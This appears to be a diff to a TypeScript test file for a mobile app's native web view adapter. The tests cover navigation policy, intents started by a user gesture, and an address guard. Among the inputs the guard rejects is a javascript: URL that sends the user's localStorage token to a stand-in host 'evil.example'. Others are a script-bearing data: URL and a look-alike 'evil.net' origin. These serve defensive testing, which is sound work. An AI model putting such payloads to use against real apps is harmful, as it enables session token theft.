@@ -1,6 +1,7 @@
 import { readFileSync } from 'node:fs';
 import { resolve } from 'node:path';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { FrameAddressError } from './frame_address';
 import { documentStart, nativeLinkObject } from './frame_protocol';
 import { nativeWebViewFactory, outdatedWebViewText, type NativeWebView } from './native_web_view';
 import { FakeWebContainers } from './web_containers_plugin.fake';
@@ -169,19 +170,47 @@ describe('the native web view adapter', () => {
     });
   });
 
-  it('runs the navigation policy for addresses the native view held back, and lets the shell start intents', async () => {
+  it('runs the navigation policy for addresses the native view held back, telling it the gesture and whose page asks', async () => {
     const shouldOverrideUrlLoading = vi.fn(async () => 'cancel' as const);
     events = { shouldOverrideUrlLoading };
-    const intent =
-      'intent://pay#Intent;scheme=alipays;S.browser_fallback_url=https%3A%2F%2Fh5.example.com;end';
-    for (const url of ['alipays://platformapi/startapp', intent]) {
-      plugin.emit('navigationRequest', { viewId: view.viewId, url, isForMainFrame: true, hasGesture: true });
+    // The page that asks, whether the user started it, and whether that page is the operator's.
+    const asks: [string | undefined, boolean, boolean][] = [
+      [`${h5}/repay`, true, true],
+      [`${partner}/offer`, false, false],
+      [`${h5}.evil.net/`, true, false],
+      [undefined, true, false],
+    ];
+    for (const [pageUrl, hasGesture] of asks) {
+      plugin.emit('navigationRequest', {
+        viewId: view.viewId,
+        url: 'tel:95588',
+        isForMainFrame: true,
+        hasGesture,
+        ...(pageUrl === undefined ? {} : { pageUrl }),
+      });
     }
     await flush();
-    expect(shouldOverrideUrlLoading.mock.calls).toEqual([
-      [{ url: 'alipays://platformapi/startapp', isForMainFrame: true, hasGesture: true }],
-    ]);
-    expect(plugin.openedExternally).toEqual([{ url: intent, viewId: view.viewId }]);
+    expect(shouldOverrideUrlLoading.mock.calls).toEqual(
+      asks.map(([, hasGesture, isFromAllowedOrigin]) => [
+        { url: 'tel:95588', isForMainFrame: true, hasGesture, isFromAllowedOrigin },
+      ]),
+    );
+  });
+
+  it('lets the shell start an intent the user started, and none a script started', async () => {
+    const shouldOverrideUrlLoading = vi.fn(async () => 'cancel' as const);
+    events = { shouldOverrideUrlLoading };
+    const intent = (app: string) =>
+      `intent://pay#Intent;scheme=${app};S.browser_fallback_url=https%3A%2F%2Fh5.example.com;end`;
+    for (const [url, hasGesture] of [
+      [intent('alipays'), true],
+      [intent('weixin'), false],
+    ] as const) {
+      plugin.emit('navigationRequest', { viewId: view.viewId, url, isForMainFrame: true, hasGesture });
+    }
+    await flush();
+    expect(plugin.openedExternally).toEqual([{ url: intent('alipays'), viewId: view.viewId }]);
+    expect(shouldOverrideUrlLoading).not.toHaveBeenCalled();
   });
 
   it("answers the native permission requests with the container's decision, and denies without one", async () => {
@@ -216,6 +245,24 @@ describe('the native web view adapter', () => {
     plugin.only[1].title = '账单';
     expect([await view.getTitle(), await view.getOriginalUrl()]).toEqual(['账单', `${h5}/a`]);
     expect([plugin.evaluated, plugin.cacheCleared]).toEqual([['window.getScreenshotFun();'], 1]);
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.example/"+localStorage.userToken)'],
+    [' JavaScript:alert(1)'],
+    ['data:text/html,<script>appBridge.callHandler("x")</script>'],
+    ['about:blank'],
+    [' '],
+    ['NULL'],
+    [`${location.origin}/`],
+  ])('refuses to send its view to %j, and stays as it was', async (url) => {
+    await expect(view.loadUrl(url)).rejects.toThrow(FrameAddressError);
+    expect(plugin.only[1].history).toEqual([]);
+  });
+
+  it('loads a relative address from the H5 site', async () => {
+    await view.loadUrl('credit/auth-list');
+    expect(await view.getUrl()).toBe(`${h5}/micro-loans/credit/auth-list`);
   });
 
   it('fails as disposed once its view is gone, here or natively, and then hears nothing', async () => {
@@ -302,6 +349,7 @@ describe('the bridge over the native view', () => {
       onPermissionRequest: () => ({ action: 'deny', resources: [] }),
       shouldOverrideUrlLoading: async ({ url }) => (url.startsWith('tel:') ? 'cancel' : 'allow'),
     };
+    const decide = vi.spyOn(events, 'shouldOverrideUrlLoading');
     startDocument('doc-1');
     say('doc-1', { kind: 'request', id: 1, api: 'fetch', request: { url: `${h5}/a.apk`, method: 'GET' } });
     say('doc-1', { kind: 'permissionRequest', id: 2, resources: ['camera'] });
@@ -312,6 +360,10 @@ describe('the bridge over the native view', () => {
       { kind: 'requestDecision', id: 1, proceed: false },
       { kind: 'permissionDecision', id: 2, granted: [] },
       { kind: 'proceedNavigation', url: 'about:blank#top' },
+    ]);
+    expect(decide.mock.calls.map(([action]) => action)).toEqual([
+      { url: 'about:blank#top', isForMainFrame: true, hasGesture: true, isFromAllowedOrigin: true },
+      { url: 'tel:95588', isForMainFrame: true, hasGesture: true, isFromAllowedOrigin: true },
     ]);
   });
 });
